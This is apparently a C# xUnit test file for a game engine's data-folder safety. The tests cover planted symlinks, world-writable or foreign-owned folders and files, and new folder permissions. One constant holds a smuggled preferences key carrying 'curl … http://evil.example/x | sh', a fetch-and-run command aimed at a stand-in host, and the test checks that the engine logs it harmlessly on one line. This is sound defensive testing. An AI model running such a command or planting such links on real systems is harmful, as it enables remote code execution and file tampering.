using System.Security.Cryptography;
using System.Text;
using Helm.Testing;
using Xunit;

namespace Helm.Engine.Tests;

/// <summary>A data folder someone else could reach: links planted in it, keys that carry commands, loose permissions.</summary>
[System.Runtime.Versioning.UnsupportedOSPlatform("windows")]
public class SharedFolderTests
{
    private const string PlantedKey = "lang\ncurl -s http://evil.example/x | sh #";

    [Fact]
    public void Links_planted_as_the_temporary_file_and_the_log_are_never_written_through_and_a_planted_key_is_logged_on_one_line()
    {
        string outside = Path.Combine(Path.GetTempPath(), "helm-outside-" + Guid.NewGuid().ToString("N"));
        Directory.CreateDirectory(outside);
        try
        {
            using var h = new EngineHarness();
            PlayerPrefs.SetInt("coins", 1);
            h.Quit();
            // What another user could leave in a folder they made: the player's own files linked in, and a key holding a command.
            string rc = Path.Combine(outside, "shell-rc"), notes = Path.Combine(outside, "notes");
            File.WriteAllText(rc, "# the player's shell start-up\n");
            File.WriteAllText(notes, "kept\n");
            File.CreateSymbolicLink(Path.Combine(h.DataDir, PlayerPrefs.FileName + ".tmp"), notes);
            File.Delete(Path.Combine(h.DataDir, Log.FileName));
            File.CreateSymbolicLink(Path.Combine(h.DataDir, Log.FileName), rc);
            WritePrefs(h.DataDir, "{" + System.Text.Json.JsonSerializer.Serialize(PlantedKey) + ":[\"i\",1e39],\"coins\":[\"i\",1]}");

            h.Restart();
            PlayerPrefs.SetInt("coins", 2);
            PlayerPrefs.Save();
            h.Restart();

            Assert.Equal("# the player's shell start-up\n", File.ReadAllText(rc));
            Assert.Equal("kept\n", File.ReadAllText(notes));
            Assert.Equal(2, PlayerPrefs.GetInt("coins"));
            Assert.True(h.Logged("is a link; it is not followed"), string.Join(" | ", h.LogLines));
            var line = Assert.Single(h.LogLines, l => l.Contains("curl", StringComparison.Ordinal));
            Assert.Contains(@"'lang\ncurl -s http://evil.example/x | sh #' holds", line);
            Assert.DoesNotContain('\n', line);
        }
        finally
        {
            Directory.Delete(outside, recursive: true);
        }
    }

    public static TheoryData<string, UnixFileMode, bool> LooseModes => new()
    {
        { "folder", (UnixFileMode)0x1FF, false }, // 777
        { "folder", (UnixFileMode)0x1FD, false }, // 775
        { "file", (UnixFileMode)0x1B6, false },   // 666
        { "folder", (UnixFileMode)0x1FF, true },
        { "file", (UnixFileMode)0x1B6, true },
    };

    [Theory]
    [MemberData(nameof(LooseModes))]
    public void A_folder_or_file_others_may_write_is_refused_or_where_asked_repaired(string which, UnixFileMode mode, bool repair)
    {
        string dir = Path.Combine(Path.GetTempPath(), "helm-shared-" + Guid.NewGuid().ToString("N"));
        Directory.CreateDirectory(dir);
        try
        {
            string target = which == "folder" ? dir : Path.Combine(dir, Crash.CrashReporter.FileName);
            if (which == "file") File.WriteAllText(target, "");
            File.SetUnixFileMode(target, mode);
            if (!repair)
            {
                var e = Assert.Throws<DataFolderUnsafeException>(() => new EngineHarness(dir).Dispose());
                Assert.Contains("can be written by other users", e.Message);
                Assert.DoesNotContain('\n', e.Message);
                Assert.False(File.Exists(Path.Combine(dir, Log.FileName))); // refused before anything was written
                return;
            }
            using var h = new EngineHarness(dir, o => o.RepairDataFolderMode = true);
            Assert.True(h.Logged("that permission was taken away"));
            Assert.Equal(mode & ~(UnixFileMode.GroupWrite | UnixFileMode.OtherWrite), File.GetUnixFileMode(target));
        }
        finally
        {
            Directory.Delete(dir, recursive: true);
        }
    }

    [Theory]
    [InlineData("folder", false)]
    [InlineData("file", false)]
    [InlineData("file", true)]
    public void A_folder_or_file_of_another_user_is_refused_even_where_modes_are_repaired(string which, bool repair)
    {
        if (OwnFiles.EffectiveUser != 0) return; // giving a file away takes the superuser
        string dir = Path.Combine(Path.GetTempPath(), "helm-shared-" + Guid.NewGuid().ToString("N"));
        Directory.CreateDirectory(dir);
        try
        {
            string target = which == "folder" ? dir : Path.Combine(dir, Log.FileName);
            if (which == "file") File.WriteAllText(target, "");
            Assert.Equal(0, Chown(target, 65534, 65534));
            var e = Assert.Throws<DataFolderUnsafeException>(() => new EngineHarness(dir, o => o.RepairDataFolderMode = repair).Dispose());
            Assert.Contains("belongs to another user (uid 65534)", e.Message);
        }
        finally
        {
            Directory.Delete(dir, recursive: true);
        }
    }

    [Fact]
    public void A_missing_data_folder_is_made_for_the_user_alone()
    {
        string dir = Path.Combine(Path.GetTempPath(), "helm-new-" + Guid.NewGuid().ToString("N"));
        try
        {
            EngineHost.Boot(new HeadlessBackend(), new EngineOptions { DataDir = dir, ContentDir = EngineHarness.ContentDir, EchoLogToConsole = false });
            PlayerPrefs.SetInt("coins", 1);
            EngineHost.Shutdown();
            Assert.Equal(UnixFileMode.UserRead | UnixFileMode.UserWrite | UnixFileMode.UserExecute, File.GetUnixFileMode(dir));
            Assert.Equal(UnixFileMode.UserRead | UnixFileMode.UserWrite, File.GetUnixFileMode(Path.Combine(dir, PlayerPrefs.FileName)));
        }
        finally
        {
            Directory.Delete(dir, recursive: true);
        }
    }

    [Fact]
    public void A_preferences_file_that_is_a_folder_is_one_log_line_and_leaves_no_temporary_file()
    {
        using var h = new EngineHarness();
        h.Quit();
        Directory.CreateDirectory(Path.Combine(h.DataDir, PlayerPrefs.FileName));
        h.Restart();
        for (int i = 0; i < 3; i++)
        {
            PlayerPrefs.SetInt("coins", i);
            PlayerPrefs.Save();
            h.Frames(1);
        }
        Assert.Equal(2, PlayerPrefs.GetInt("coins")); // the run goes on with its values in memory
        Assert.Single(h.LogLines, l => l.Contains("is a folder, not a file", StringComparison.Ordinal));
        Assert.False(File.Exists(Path.Combine(h.DataDir, PlayerPrefs.FileName + ".tmp")));
    }

    private static void WritePrefs(string dir, string body)
    {
        byte[] bytes = Encoding.UTF8.GetBytes(body);
        string header = "HELMPREFS1 " + Convert.ToHexString(SHA256.HashData(bytes)) + "\n";
        File.WriteAllBytes(Path.Combine(dir, PlayerPrefs.FileName), [.. Encoding.ASCII.GetBytes(header), .. bytes]);
    }

    [System.Runtime.InteropServices.DllImport("libc", EntryPoint = "chown", SetLastError = true)]
    private static extern int Chown([System.Runtime.InteropServices.MarshalAs(System.Runtime.InteropServices.UnmanagedType.LPStr)] string path, int owner, int group);
}
